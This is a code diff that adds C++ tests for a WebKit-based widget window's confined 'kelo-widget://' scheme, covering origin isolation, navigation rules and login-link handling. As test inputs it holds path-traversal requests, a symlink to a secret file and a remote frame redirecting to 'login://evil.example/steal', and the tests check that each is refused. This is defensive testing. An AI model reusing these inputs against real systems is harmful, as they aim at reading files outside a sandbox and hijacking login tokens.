@@ -8,11 +8,13 @@
 #include <arpa/inet.h>
 #include <netinet/in.h>
 #include <sys/socket.h>
+#include <unistd.h>
 #include <webkit2/webkit2.h>
 
 #include <atomic>
 #include <filesystem>
 
+#include "engine/ConfinedFolderScheme.h"
 #include "engine/HtmlWidgetWnd.h"
 #include "engine/LoginLink.h"
 #include "engine/MainFrame.h"
@@ -306,6 +308,107 @@ TEST_F(HtmlWidgetWndTest, PageCallOfTheExternalObjectReachesTheWindow) {
     EXPECT_NE(ReadFile(m_install + "widgets/ext/data_widget.dat").find("hello from page"), std::string::npos);
 }
 
+TEST_F(HtmlWidgetWndTest, PagesReadTheirOwnFilesAndNothingOutsideTheirFolder) {
+    std::string folder = MakeWidgetFolder(
+        "own",
+        "<html><body><script>"
+        "var r=[];"
+        "var x=new XMLHttpRequest();x.open('GET','data.txt',false);x.send();"
+        "r.push(x.status+':'+x.responseText+':'+x.getResponseHeader('Content-Type'));"
+        "function get(u){return fetch(u).then(function(p){return "
+        "p.status+':'+p.headers.get('Content-Type');},"
+        "function(e){return 'failed';});}"
+        "Promise.all([get('sub/info.json'),get('link.txt'),get('..%2fsecret.txt'),get('/'+'%2e%2e/"
+        "secret.txt'),"
+        "get('SUB/INFO.JSON')]).then(function(a){document.title=location.href+' '+r.concat(a).join(' ');});"
+        "</script></body></html>");
+    WriteFile(folder + "data.txt", "hello");
+    WriteFile(folder + "sub/info.json", "{}");
+    WriteFile(m_root + "secret.txt", "secret");
+    ASSERT_EQ(symlink((m_root + "secret.txt").c_str(), (folder + "link.txt").c_str()), 0);
+    Open(MakeInstance("own", folder), kRect);
+    ASSERT_TRUE(WaitFor([&] { return Title().find(' ') != std::string::npos; })) << Title();
+    // The widget's own origin; the file beside the page read at once; JSON with its type; a link out of the
+    // folder, escaped separators and climbs are not found; names are found regardless of case.
+    EXPECT_EQ(Title(),
+              "kelo-widget://own/index.html 200:hello:text/plain 200:application/json 404:text/plain "
+              "404:text/plain 404:text/plain 200:application/json");
+}
+
+TEST_F(HtmlWidgetWndTest, ServedFolderAddresses) {
+    std::string folder = m_root + "served/";
+    WriteFile(folder + "sub dir/a b.html", "x");
+    WriteFile(m_root + "secret.txt", "x");
+    ServedFolder served(kWidgetScheme, "addr", folder);
+    EXPECT_EQ(served.BaseUri(), "kelo-widget://addr/");
+    EXPECT_EQ(served.UriOfPath(folder + "sub dir/a b.html?u=1#top"),
+              "kelo-widget://addr/sub%20dir/a%20b.html?u=1#top");
+    EXPECT_EQ(served.UriOfPath(folder + "sub dir/../../secret.txt"), "");
+    EXPECT_EQ(served.UriOfPath(m_root + "secret.txt"), "");
+    EXPECT_TRUE(served.Serves("kelo-widget://addr/sub%20dir/a%20b.html"));
+    EXPECT_FALSE(served.Serves("kelo-widget://addrx/index.html"));
+    EXPECT_FALSE(served.Serves("kelo-widget://other/index.html"));
+    EXPECT_FALSE(served.Serves("file://" + folder + "sub dir/a b.html"));
+}
+
+TEST_F(HtmlWidgetWndTest, PageGetsTheRepliesOfItsCalls) {
+    std::string folder = MakeWidgetFolder(
+        "rep",
+        "<html><body><script>"
+        "var e=window.external;"
+        "e.OnJSCall('SetWidgetData','stored <data>').then(function(){return e.OnJSCall('GetWidgetData','');})"
+        ".then(function(r){document.title='got '+r;},function(x){document.title='error '+x;});"
+        "</script></body></html>");
+    WidgetInstance instance = MakeInstance("rep", folder);
+    Open(instance, kRect);
+    ASSERT_TRUE(WaitFor([&] { return !Title().empty(); })) << Title();
+    EXPECT_EQ(Title(), "got <string>stored <data></string>");
+}
+
+TEST_F(HtmlWidgetWndTest, PageShowsNoScrollBarsAndKeepsItsEdges) {
+    std::string folder = MakeWidgetFolder(
+        "scr",
+        "<!DOCTYPE html><html><body style='margin:0;background:#ff0000'>"
+        "<div style='width:600px;height:600px'></div><script>"
+        "setTimeout(function(){var d=document.documentElement;"
+        "document.title='bars '+(innerWidth-d.clientWidth)+','+(innerHeight-d.clientHeight);},300);"
+        "</script></body></html>");
+    CHtmlWidgetWnd& window = Open(MakeInstance("scr", folder), kRect);
+    ASSERT_TRUE(WaitFor([&] { return XViewable(window.GetGtkWindow()) && Title().rfind("bars", 0) == 0; }));
+    EXPECT_EQ(Title(), "bars 0,0");
+    // The page's own colour right up to the frame's right and bottom borders.
+    const Rgb red{255, 0, 0};
+    Rgb right, bottom;
+    EXPECT_TRUE(WaitFor([&] {
+        right = ScreenPixel(kRect.right - 4, kRect.top + 100);
+        bottom = ScreenPixel(kRect.left + 150, kRect.bottom - 4);
+        return Near(right, red, 8) && Near(bottom, red, 8);
+    })) << right.r
+        << "," << right.g << "," << right.b << " / " << bottom.r << "," << bottom.g << "," << bottom.b;
+}
+
+TEST_F(HtmlWidgetWndTest, LoginLinksOfFramesInsideTheWidgetPageAreIgnored) {
+    WriteSettings("LoginPageUrl=http://127.0.0.1:9/loginr.php\n");
+    GetUserSession()->user = "u7";
+    GetUserSession()->verifyToken = "secret";
+    // A remote frame tries the login link with a redirect of its own, then tells its parent, which asks
+    // for its own link.
+    PageServer server(
+        "<html><body><script>location.href='login://evil.example/steal';"
+        "setTimeout(function(){parent.postMessage('tried','*');},500);</script></body></html>");
+    std::string folder = MakeWidgetFolder(
+        "frm",
+        "<html><body><script>addEventListener('message',function(){location.href='login://127.0.0.1/ok';"
+        "});</script><iframe src='" +
+            server.Url("/frame.html") + "'></iframe></body></html>");
+    Open(MakeInstance("frm", folder), kRect);
+    ASSERT_TRUE(WaitFor([&] { return !m_opened.empty(); })) << Title();
+    Settle(200);
+    std::string login;
+    ASSERT_TRUE(BuildLoginUrl(login));
+    EXPECT_EQ(m_opened, std::vector<std::string>{login + "http://127.0.0.1/ok"});
+}
+
 TEST_F(HtmlWidgetWndTest, LoginLinksOpenInTheBrowserAndTheWidgetStays) {
     WriteSettings("LoginPageUrl=http://127.0.0.1:9/loginr.php\n");
     GetUserSession()->user = "u7";
@@ -320,7 +423,7 @@ TEST_F(HtmlWidgetWndTest, LoginLinksOpenInTheBrowserAndTheWidgetStays) {
     ASSERT_TRUE(BuildLoginUrl(login));
     EXPECT_EQ(m_opened[0], login + "http://127.0.0.1/some/page");
     Settle(100);
-    EXPECT_EQ(window.GetView()->CurrentUri(), "file://" + folder + "index.html");
+    EXPECT_EQ(window.GetView()->CurrentUri(), "kelo-widget://lnk/index.html");
 }
 
 TEST_F(HtmlWidgetWndTest, NavigationRule) {
@@ -337,6 +440,8 @@ TEST_F(HtmlWidgetWndTest, NavigationRule) {
         {"http://127.0.0.1/page", 0},
         {"https://127.0.0.1/page", 0},
         {"file://" + folder + "index.html", 0},
+        {"kelo-widget://nav/other.html", 0},    // the widget's own origin
+        {"kelo-widget://other/index.html", 1},  // another widget's
         {" / \\ // ", 1},
         {"", 1},
         {"file://" + m_root + "elsewhere.html", 1},
@@ -359,15 +464,20 @@ TEST_F(HtmlWidgetWndTest, RemotePageHasNoExternalObjectAndNoLoginLinks) {
         "<html><body><script>"
         "var has=!!(window.external&&typeof window.external.OnJSCall==='function');"
         "try{for(var k in window.webkit.messageHandlers){has=true;}}catch(e){}"
+        "var read='none';"
+        "fetch('kelo-widget://rem/index.html').then(function(r){return r.text();})"
+        ".then(function(t){read='read';},function(e){read='refused';});"
         "location.href='login://127.0.0.1/x';"
-        "setTimeout(function(){document.title=has?'has':'none';},200);"
+        "setTimeout(function(){document.title=(has?'has':'none')+' '+read;},500);"
         "</script></body></html>");
     std::string folder = MakeWidgetFolder("rem", "<html></html>");
     WidgetInstance instance = MakeInstance("rem", folder);
     instance.info.startTarget = server.Url("/page.html");
     Open(instance, kRect);
-    ASSERT_TRUE(WaitFor([&] { return Title() == "has" || Title() == "none"; })) << Title();
-    EXPECT_EQ(Title(), "none");
+    ASSERT_TRUE(WaitFor([&] { return Title().rfind("has", 0) == 0 || Title().rfind("none", 0) == 0; }))
+        << Title();
+    // No object, and the widget's files are not the remote page's to read.
+    EXPECT_EQ(Title(), "none refused");
     Settle(100);
     EXPECT_TRUE(m_opened.empty());
     EXPECT_TRUE(m_window->Instance().data.empty());
